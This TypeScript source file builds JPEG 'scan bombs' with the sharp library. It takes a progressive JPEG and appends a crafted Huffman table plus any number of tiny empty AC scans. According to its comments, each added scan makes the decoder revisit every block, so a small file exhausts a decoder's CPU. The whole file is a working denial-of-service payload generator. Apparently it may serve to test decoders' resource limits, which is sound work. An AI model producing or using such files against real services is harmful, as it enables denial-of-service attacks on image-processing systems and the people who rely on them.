import sharp from 'sharp';

// Pictures made to cost a decoder much more than their size suggests.

/** Where the first scan begins: the markers before it are kept, the scans themselves too. */
function frameOf(jpeg: Buffer): { componentId: number; blocks: number; eoi: number } {
  let pos = 2;
  let componentId = 1;
  let blocks = 0;
  while (pos < jpeg.length) {
    if (jpeg[pos] !== 0xff) throw new Error('not a marker');
    const marker = jpeg[pos + 1];
    const length = jpeg.readUInt16BE(pos + 2);
    if (marker === 0xc2) {
      const height = jpeg.readUInt16BE(pos + 5);
      const width = jpeg.readUInt16BE(pos + 7);
      componentId = jpeg[pos + 10];
      const sampling = jpeg[pos + 11];
      const [h, v] = [sampling >> 4, sampling & 15];
      const comps = jpeg[pos + 9];
      const maxH = comps === 1 ? h : Math.max(h, ...Array.from({ length: comps - 1 }, (_, i) => jpeg[pos + 14 + i * 3] >> 4));
      const maxV = comps === 1 ? v : Math.max(v, ...Array.from({ length: comps - 1 }, (_, i) => jpeg[pos + 14 + i * 3] & 15));
      blocks = Math.ceil((width * h) / maxH / 8) * Math.ceil((height * v) / maxV / 8);
    }
    if (marker === 0xda) break;
    pos += 2 + length;
  }
  return { componentId, blocks, eoi: jpeg.lastIndexOf(Buffer.from([0xff, 0xd9])) };
}

/** Bits written most significant first, with a zero byte stuffed after each 0xFF, as scans need. */
function entropyBytes(bits: string): Buffer {
  const padded = bits + '1'.repeat((8 - (bits.length % 8)) % 8);
  const out: number[] = [];
  for (let i = 0; i < padded.length; i += 8) {
    const byte = parseInt(padded.slice(i, i + 8), 2);
    out.push(byte);
    if (byte === 0xff) out.push(0);
  }
  return Buffer.from(out);
}

/**
 * A progressive JPEG with `scans` empty refinement scans added before its end: each is a few
 * dozen bytes, and each makes the decoder visit every block of the picture again.
 */
export async function scanBomb(width: number, height: number, scans: number): Promise<Buffer> {
  const base = await sharp({ create: { width, height, channels: 3, background: '#3a7' } }).jpeg({ progressive: true, quality: 50 }).toBuffer();
  const { componentId, blocks, eoi } = frameOf(base);
  // One AC table whose only code ("0") means a run of 32,767 empty blocks (EOB14, 14 bits of 1).
  const dht = Buffer.from([0xff, 0xc4, 0x00, 0x14, 0x10, 1, ...new Array(15).fill(0), 0xe0]);
  const runs = Math.ceil(blocks / 32767);
  const scan = Buffer.concat([Buffer.from([0xff, 0xda, 0x00, 0x08, 0x01, componentId, 0x00, 0x01, 0x3f, 0x00]), entropyBytes(('0' + '1'.repeat(14)).repeat(runs))]);
  return Buffer.concat([base.subarray(0, eoi), dht, ...new Array<Buffer>(scans).fill(scan), base.subarray(eoi)]);
}
